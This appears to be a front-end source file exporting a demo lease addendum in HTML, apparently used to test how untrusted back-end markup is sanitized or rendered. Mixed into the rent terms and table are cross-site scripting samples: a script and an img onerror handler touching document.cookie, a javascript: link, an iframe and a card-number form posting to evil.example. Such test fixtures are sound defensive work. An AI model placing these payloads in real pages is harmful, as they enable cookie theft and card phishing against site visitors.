/**
 * An addendum as a landlord might write it, with what such HTML may carry: a line break inside a
 * sentence, a script, a form, a frame, a picture with a handler, a script link, a link within the
 * page and a table. It stands for text from the back end, so it is not translated.
 */
export const DEMO_AGREEMENT = `<h3>Addendum A: Rent and deposit</h3>
<p>The tenant shall
pay the rent on the first day of each month.</p>
<script>document.body.dataset.stolen = document.cookie</script>
<form action="https://evil.example/collect"><input name="card" placeholder="Card number"><button>Submit</button></form>
<iframe src="https://evil.example/frame"></iframe>
<img src="x" onerror="document.body.dataset.stolen = 'yes'">
<p>Read <a href="javascript:alert(document.cookie)">the payment terms</a> before signing.<a href="#top">Back to top</a></p>
<table>
  <tr><td style="font-weight: bold">Rent</td><td style="font-weight: bold">Deposit</td><td style="font-weight: bold">Fees</td></tr>
  <tr><td>$1,950</td><td>$975</td><td>$0</td></tr>
</table>
<p style="text-align: right; color: #7494AC">Questions: <a href="https://pemuhome.com/help"></a></p>`;
